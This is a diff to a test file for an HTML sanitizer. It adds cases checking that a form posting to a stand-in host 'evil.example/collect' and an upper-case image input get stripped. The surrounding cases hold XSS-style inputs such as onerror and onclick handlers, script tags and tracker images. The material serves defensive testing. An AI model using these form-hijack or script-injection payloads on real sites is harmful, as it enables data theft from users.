@@ -11,6 +11,12 @@ describe('sanitizeHtml', () => {
     ['an event handler', '<b onclick="alert(1)" onmouseover="alert(2)">x</b>', '<b>x</b>'],
     ['a script', 'a<script>alert(1)</script>b', 'ab'],
     ['a frame', '<iframe src="https://example.com"></iframe>x', 'x'],
+    // without its form the field can send nothing anywhere
+    [
+      'a form posing as the app',
+      '<form action="https://evil.example/collect"><input name="q"></form>x',
+      '<input name="q">x',
+    ],
     ['a style element and attribute', '<style>body{display:none}</style><p style="color:red">x</p>', '<p>x</p>'],
     ['an image from another host', `<img src="https://tracker.example/p.png">x`, 'x'],
     ['an image with an event handler and a foreign source', '<img src=x onerror="alert(1)">x', 'x'],
@@ -23,6 +29,11 @@ describe('sanitizeHtml', () => {
       '<img class="emojione" src="/assets/emojis/1f604.png">',
     ],
     ['an image button', '<input type="image" src="https://tracker.example/p.png">x', 'x'],
+    [
+      'an image button whose type is written in capitals',
+      '<input type="IMAGE" src="https://tracker.example/p.png">x',
+      'x',
+    ],
     [
       'a table background',
       '<table><tbody><tr><td background="https://tracker.example/p.png">x</td></tr></tbody></table>',
